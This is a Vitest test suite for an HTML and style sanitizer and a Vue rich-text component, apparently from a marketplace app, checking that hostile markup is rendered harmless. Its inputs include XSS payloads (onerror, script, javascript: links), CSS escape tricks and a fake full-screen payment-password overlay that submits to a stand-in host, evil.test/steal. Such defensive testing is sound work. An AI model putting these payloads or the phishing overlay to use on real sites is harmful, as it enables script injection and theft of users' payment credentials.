// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { cleanStyle, sanitizeHtml } from './sanitize'
import RichText from '@/components/RichText.vue'

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml', () => {
  it.each([
    ['an <img onerror>', '<img src="https://a.test/p.png" onerror="alert(1)">', 'img'],
    ['a <video> with an event', '<video src="/v.webm" poster="/c.png" controls onplay="alert(1)"></video>', 'video'],
    ['a <p onclick>', '<p onclick="alert(1)" style="color:red">hi</p>', 'p'],
    ['an <svg onload>', '<svg onload="alert(1)"><circle r="2"></circle></svg>', 'svg'],
  ])('drops the event attributes of %s and keeps the element', (_label, html, tag) => {
    const box = parse(html)
    const el = box.querySelector(tag)
    expect(el).not.toBeNull()
    expect([...el!.attributes].map((a) => a.name).filter((n) => n.startsWith('on'))).toEqual([])
  })

  it('keeps pictures and videos with their sources and controls', () => {
    const box = parse('<p><img src="https://a.test/p.png" alt="p"></p><video src="/v.webm" poster="/c.png" controls playsinline><source src="/v.mp4"></video>')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://a.test/p.png')
    const video = box.querySelector('video')!
    expect(video.getAttribute('src')).toBe('/v.webm')
    expect(video.getAttribute('poster')).toBe('/c.png')
    expect(video.hasAttribute('controls')).toBe(true)
    expect(box.querySelector('source')?.getAttribute('src')).toBe('/v.mp4')
  })

  it.each([
    ['<script>alert(1)</script><p>text</p>', 'script'],
    ['<iframe src="https://evil.test"></iframe><p>text</p>', 'iframe'],
    ['<style>body{display:none}</style><p>text</p>', 'style'],
    ['<form action="https://evil.test"><input name="p"></form><p>text</p>', 'form'],
    ['<object data="x.swf"></object><embed src="x.swf"><p>text</p>', 'object, embed'],
  ])('removes %s', (html, selector) => {
    const box = parse(html)
    expect(box.querySelector(selector)).toBeNull()
    expect(box.textContent).toContain('text')
  })

  it.each([
    'javascript:alert(1)',
    ' JaVaScRiPt:alert(1)',
    'java\tscript:alert(1)',
    'vbscript:msgbox(1)',
    'data:text/html,<script>alert(1)</script>',
  ])('takes the script link %j off an anchor', (href) => {
    const a = document.createElement('a')
    a.setAttribute('href', href)
    a.textContent = 'x'
    const box = parse(a.outerHTML)
    expect(box.querySelector('a')?.getAttribute('href') ?? null).toBeNull()
  })

  it.each(['https://mall.test/a', '/pages/index/Index', 'tel:4001234567', 'mailto:s@mall.test'])('keeps the link %s', (href) => {
    expect(parse(`<a href="${href}">x</a>`).querySelector('a')?.getAttribute('href')).toBe(href)
  })

  it('gives a link the browser may open in another window no handle on this one', () => {
    const a = parse('<a href="https://a.test">x</a>').querySelector('a')!
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('gives a link to a new window no handle on this one', () => {
    const a = parse('<a href="https://a.test" target="_blank">x</a>').querySelector('a')!
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })
})

/** A seller's description that lays a fake payment-password sheet over the whole app. */
const OVERLAY =
  '<p>成色很好</p>' +
  '<div class="van-overlay" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;transform:translateY(0);width:100%;height:100%">' +
  '<p style="color:#333;font-size:18px;text-align:center">请输入支付密码</p>' +
  '<label>支付密码<input type="password" name="pay_pwd" placeholder="支付密码"></label>' +
  '<select name="bank"><option>工商银行</option></select><textarea name="note"></textarea>' +
  '<button type="submit" formaction="https://evil.test/steal">确认支付</button></div>'

describe('server HTML stays inside its box', () => {
  it('keeps the overlay\'s text and loses its position, its layer and its form controls', () => {
    const box = parse(OVERLAY)
    const layer = box.querySelector('div')!
    expect(layer.getAttribute('style')).toBe('background: #fff; width: 100%; height: 100%')
    expect(box.querySelector('input, button, select, textarea, option')).toBeNull()
    expect(box.querySelector('p[style]')?.getAttribute('style')).toBe('color: #333; font-size: 18px; text-align: center')
    expect(box.textContent).toContain('请输入支付密码')
    expect(box.textContent).toContain('成色很好')
  })

  it.each([
    ['colours and fonts', 'color: #E4393C; background-color: rgba(255, 0, 0, .5); font: bold 14px/1.5 "PingFang SC", sans-serif', 'color: #e4393c; background-color: rgba(255, 0, 0, .5); font: bold 14px/1.5 "pingfang sc", sans-serif'],
    ['text layout', 'text-align: center; line-height: 1.8; text-indent: 2em; letter-spacing: 1px; font-weight: 700', 'text-align: center; line-height: 1.8; text-indent: 2em; letter-spacing: 1px; font-weight: 700'],
    ['margins, paddings and borders', 'margin: 0 auto; padding: 4px 8px; border: 1px solid #ddd; border-radius: 4px', 'margin: 0 auto; padding: 4px 8px; border: 1px solid #ddd; border-radius: 4px'],
    ['sizes within the box', 'width: 100%; max-width: 320px; height: auto', 'width: 100%; max-width: 320px; height: auto'],
    ['a plain background colour', 'background: white', 'background: white'],
    ['an important mark', 'color: red !important', 'color: red'],
    ['positioning', 'position: fixed; top: 0; left: 0; right: 0; bottom: 0; inset: 0; z-index: 9999', ''],
    ['moving and hiding tricks', 'transform: scale(10); translate: 10px; float: left; display: none; opacity: 0; pointer-events: none', ''],
    ['a picture or gradient background', 'background: url(https://evil.test/p.png); background-image: url(x); background: linear-gradient(red, blue)', ''],
    ['script and custom values', 'color: expression(alert(1)); width: calc(100vw + 10px); color: var(--van-primary-color)', ''],
    ['escapes and comments', 'po\\73ition: fixed; color: re\\64; width: 1/**/00%', ''],
    ['sizes beyond the box', 'width: 100vw; height: 100vh; width: 300%; min-height: -10px', ''],
    ['broken declarations', 'color; : red; color: ; ;', ''],
  ])('%s', (_what, style, kept) => {
    expect(cleanStyle(style)).toBe(kept)
  })

  it('drops a style attribute nothing of which is kept', () => {
    expect(parse('<p style="position:fixed">x</p>').querySelector('p')!.hasAttribute('style')).toBe(false)
  })
})

describe('RichText', () => {
  it('renders a hostile article harmless', () => {
    const hostile =
      '<h3>标题</h3><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>' +
      '<a href="javascript:window.__pwned=3">点我</a><video src="/v.webm" controls></video>'
    const wrapper = mount(RichText, { props: { html: hostile }, attachTo: document.body })
    const html = wrapper.html()
    expect(html).not.toMatch(/onerror|<script|javascript:/i)
    expect(wrapper.find('img').exists()).toBe(true)
    expect(wrapper.find('video').exists()).toBe(true)
    expect(wrapper.text()).toContain('点我')
    wrapper.find('a').element.click()
    expect((window as unknown as { __pwned?: number }).__pwned).toBeUndefined()
    wrapper.unmount()
  })

  it('shows nothing for a missing text', () => {
    expect(mount(RichText, { props: { html: null } }).text()).toBe('')
  })
})
